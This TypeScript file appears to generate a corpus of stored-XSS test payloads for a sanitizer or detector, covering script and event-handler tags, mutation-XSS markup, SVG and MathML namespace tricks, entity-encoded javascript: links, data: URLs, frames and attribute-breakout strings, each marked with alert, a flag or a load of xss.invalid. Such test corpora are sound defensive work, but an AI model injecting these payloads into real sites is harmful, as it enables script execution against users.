// Stored-XSS payloads: classic vectors, mutation XSS, SVG and MathML namespace confusion, entity
// tricks, javascript:/vbscript:/data: addresses, frames, and markup that breaks out of where a
// text might land. Each payload carries its number in what it would run, so a detector names it:
// `__xss(n)` sets a global flag, `alert(n)` opens a dialog, a load of xss.invalid/n navigates.

export interface Payload {
  id: number;
  /** which vector, for the report */
  vector: string;
  markup: string;
}

/** The three ways a payload's code reports that it ran. */
const RUNS: ReadonlyArray<(n: number) => string> = [
  (n) => `__xss(${n})`,
  (n) => `alert(${n})`,
  (n) => `location.href='https://xss.invalid/${n}'`,
];

const b64 = (text: string) => Buffer.from(text).toString('base64');
const entities = (text: string) => [...text].map((c) => `&#${c.codePointAt(0)};`).join('');
const hexEntities = (text: string) => [...text].map((c) => `&#x${c.codePointAt(0)!.toString(16)};`).join('');

/** Vectors by name: code to run (`j`, with double quotes only where the vector allows) → markup. */
const VECTORS: ReadonlyArray<readonly [string, (j: string, n: number) => string]> = [
  // classic
  ['script', (j) => `<script>${j}</script>`],
  ['script with src', (_j, n) => `<script src="https://xss.invalid/${n}.js"></script>`],
  ['img onerror', (j) => `<img src=x onerror="${j}">`],
  ['img onerror unquoted', (j) => `<img src=x onerror=${j.replace(/ /g, '')}>`],
  ['svg onload', (j) => `<svg onload="${j}">`],
  ['svg script', (j) => `<svg><script>${j}</script></svg>`],
  ['body onload', (j) => `<body onload="${j}">`],
  ['input autofocus', (j) => `<input autofocus onfocus="${j}">`],
  ['details ontoggle', (j) => `<details open ontoggle="${j}"><summary>x</summary></details>`],
  ['video source onerror', (j) => `<video><source onerror="${j}"></video>`],
  ['audio onerror', (j) => `<audio src=x onerror="${j}"></audio>`],
  ['marquee onstart', (j) => `<marquee onstart="${j}">x</marquee>`],
  ['contenteditable onfocus', (j) => `<div contenteditable autofocus onfocus="${j}">x</div>`],
  ['picture source', (j) => `<picture><source srcset="x"><img src=x onerror="${j}"></picture>`],
  ['img srcset', (j) => `<img srcset="x 1x" src=x onerror="${j}">`],
  ['onerror after a vertical tab', (j) => `<img src=x onerror\u000b="${j}">`],
  ['onerror after a slash', (j) => `<img/src=x/onerror="${j}">`],
  ['unclosed tag', (j) => `<img src=x onerror="${j}"`],
  ['template', (j) => `<template><img src=x onerror="${j}"></template>`],
  ['select template', (j) => `<select><template><img src=x onerror="${j}"></template></select>`],
  // mutation XSS: markup that parses harmless once and turns into a handler when parsed again
  ['mXSS math mtext mglyph style', (j) => `<math><mtext><table><mglyph><style><img src=x onerror="${j}">`],
  ['mXSS svg p style', (j) => `<svg></p><style><a id="</style><img src=1 onerror=${j.replace(/ /g, '')}>">`],
  ['mXSS form math', (j) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${j}">`],
  ['mXSS noscript title', (j) => `<noscript><p title="</noscript><img src=x onerror=${j.replace(/ /g, '')}>">`],
  ['mXSS comment in attribute', (j) => `<!--<img src="--><img src=x onerror="${j}">">`],
  ['mXSS textarea in title', (j) => `<p title="</textarea><img src=x onerror=${j.replace(/ /g, '')}>"><textarea></textarea></p>`],
  ['mXSS backtick', (j) => `<img src=\`x\`onerror="${j}">`],
  // SVG and MathML namespace confusion
  ['svg style img', (j) => `<svg><style><img src=x onerror="${j}"></style></svg>`],
  ['math style img', (j) => `<math><style><img src=x onerror="${j}"></style></math>`],
  ['svg foreignObject', (j) => `<svg><foreignObject><img src=x onerror="${j}"></foreignObject></svg>`],
  ['svg a xlink:href', (j) => `<svg><a xlink:href="javascript:${j}"><text x="20" y="20">x</text></a></svg>`],
  ['svg animate onbegin', (j) => `<svg><animate onbegin="${j}" attributeName="x" dur="1s"></animate></svg>`],
  ['svg set href', (j) => `<svg><a><set attributeName="href" to="javascript:${j}"></set><text y="20">x</text></a></svg>`],
  ['svg use data', (j) => `<svg><use href="data:image/svg+xml;base64,${b64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${j}"/></svg>`)}#x"></use></svg>`],
  ['math href', (j) => `<math href="javascript:${j}"><mi>x</mi></math>`],
  ['math maction', (j) => `<math><maction actiontype="statusline" xlink:href="javascript:${j}">x</maction></math>`],
  ['svg in math annotation', (j) => `<math><annotation-xml encoding="text/html"><img src=x onerror="${j}"></annotation-xml></math>`],
  // entity tricks
  ['entity-encoded javascript:', (j) => `<a href="${entities('javascript:')}${j}">x</a>`],
  ['hex entities in the handler', (j) => `<img src=x onerror="${hexEntities(j)}">`],
  ['tab inside javascript:', (j) => `<a href="java&#x09;script:${j}">x</a>`],
  ['newline inside javascript:', (j) => `<a href="java&#10;script:${j}">x</a>`],
  ['entities without semicolons', (j) => `<a href="&#106&#97&#118&#97&#115&#99&#114&#105&#112&#116&#58${j}">x</a>`],
  ['escaped markup as text', (j) => `&lt;img src=x onerror="${j}"&gt;`],
  ['double-escaped markup', (j) => `&amp;lt;script&amp;gt;${j}&amp;lt;/script&amp;gt;`],
  ['named entity colon', (j) => `<a href="javascript&colon;${j}">x</a>`],
  // addresses
  ['javascript: link', (j) => `<a href="javascript:${j}">x</a>`],
  ['mixed case javascript:', (j) => `<a href="JaVaScRiPt:${j}">x</a>`],
  ['javascript: after spaces', (j) => `<a href="  javascript:${j}">x</a>`],
  ['vbscript: link', (j) => `<a href="vbscript:${j}">x</a>`],
  ['data: html link', (j) => `<a href="data:text/html;base64,${b64(`<script>${j}</script>`)}">x</a>`],
  ['data: html img', (j) => `<img src="data:text/html,<script>${j}</script>">`],
  ['form action', (j) => `<form action="javascript:${j}"><button>x</button></form>`],
  ['button formaction', (j) => `<form><button formaction="javascript:${j}">x</button></form>`],
  ['object data', (j) => `<object data="javascript:${j}"></object>`],
  ['embed src', (j) => `<embed src="javascript:${j}">`],
  ['base href', (j) => `<base href="javascript:${j}//">`],
  ['meta refresh', (_j, n) => `<meta http-equiv="refresh" content="0;url=https://xss.invalid/${n}">`],
  ['style url', (j) => `<div style="background:url(javascript:${j})">x</div>`],
  ['style import', (_j, n) => `<style>@import 'https://xss.invalid/${n}.css';</style>`],
  ['link stylesheet', (_j, n) => `<link rel="stylesheet" href="https://xss.invalid/${n}.css">`],
  // frames
  ['iframe javascript:', (j) => `<iframe src="javascript:${j}"></iframe>`],
  ['iframe srcdoc', (j) => `<iframe srcdoc="&lt;script&gt;parent.${j}&lt;/script&gt;"></iframe>`],
  ['iframe data:', (j) => `<iframe src="data:text/html,<script>parent.${j}</script>"></iframe>`],
  ['iframe of a foreign page', (_j, n) => `<iframe src="https://xss.invalid/${n}/login"></iframe>`],
  ['protocol-relative iframe', (_j, n) => `<iframe src="//xss.invalid/${n}"></iframe>`],
  ['iframe onload', (j) => `<iframe src="https://player.bilibili.com/player.html?bvid=1" onload="${j}"></iframe>`],
  ['frameset', (j) => `<frameset onload="${j}"><frame src="https://xss.invalid/"></frameset>`],
  // breaking out of where a text lands
  ['closing textarea', (j) => `</textarea><img src=x onerror="${j}">`],
  ['closing title', (j) => `</title><img src=x onerror="${j}">`],
  ['closing script', (j) => `</script><img src=x onerror="${j}">`],
  ['closing style', (j) => `</style><img src=x onerror="${j}">`],
  ['closing attribute', (j) => `"><img src=x onerror="${j}">`],
  ['closing single-quoted attribute', (j) => `'><svg onload="${j}">`],
  ['closing comment', (j) => `--><img src=x onerror="${j}">`],
];

/**
 * Markup that fits the short fields (names and tags of at most 20 characters): it runs as it is
 * parsed, holds what a tap would run, or breaks out of an attribute a text was pasted into. Too
 * short to carry a number, so the detectors name it by the markup it leaves.
 */
const SHORT: ReadonlyArray<readonly [string, string]> = [
  ['short svg onload', '<svg onload=alert()>'],
  ['short svg/onload', '<svg/onload=__xss()>'],
  ['short img onerror', '<img src onerror=x>'],
  ['short b onclick', '<b onclick=alert()>'],
  ['short javascript: link', '<a href=javascript:>'],
  ['short double-quoted attribute', '"onclick="alert()'],
  ['short single-quoted attribute', "'onclick='alert()"],
];

/** Every vector with every way to report; then each once more inside a reply quote, as replies store it; then the short ones. */
export function xssCorpus(): Payload[] {
  const out: Payload[] = [];
  for (const [vector, build] of VECTORS) {
    for (const run of RUNS) {
      const id = out.length + 1;
      out.push({ id, vector, markup: build(run(id), id) });
    }
  }
  for (const [vector, build] of VECTORS) {
    const id = out.length + 1;
    out.push({ id, vector: `${vector} in a reply quote`, markup: `<div class="reply_to_comment">回复1楼：${build(`__xss(${id})`, id)}</div><div>${build(`__xss(${id})`, id)}</div>` });
  }
  for (const [vector, markup] of SHORT) out.push({ id: out.length + 1, vector, markup });
  return out;
}

/** The payloads of `corpus` that fit a field of at most `max` characters. */
export function fitting(corpus: readonly Payload[], max: number): Payload[] {
  return corpus.filter((p) => p.markup.length <= max);
}

/** `count` payloads spread over the corpus, every way of reporting among them (a stride prime to three). */
export function sampleOf(corpus: readonly Payload[], count: number): Payload[] {
  let step = Math.max(1, Math.floor(corpus.length / count));
  while (step % RUNS.length === 0) step++;
  return corpus.filter((_, i) => i % step === 0).slice(0, count);
}
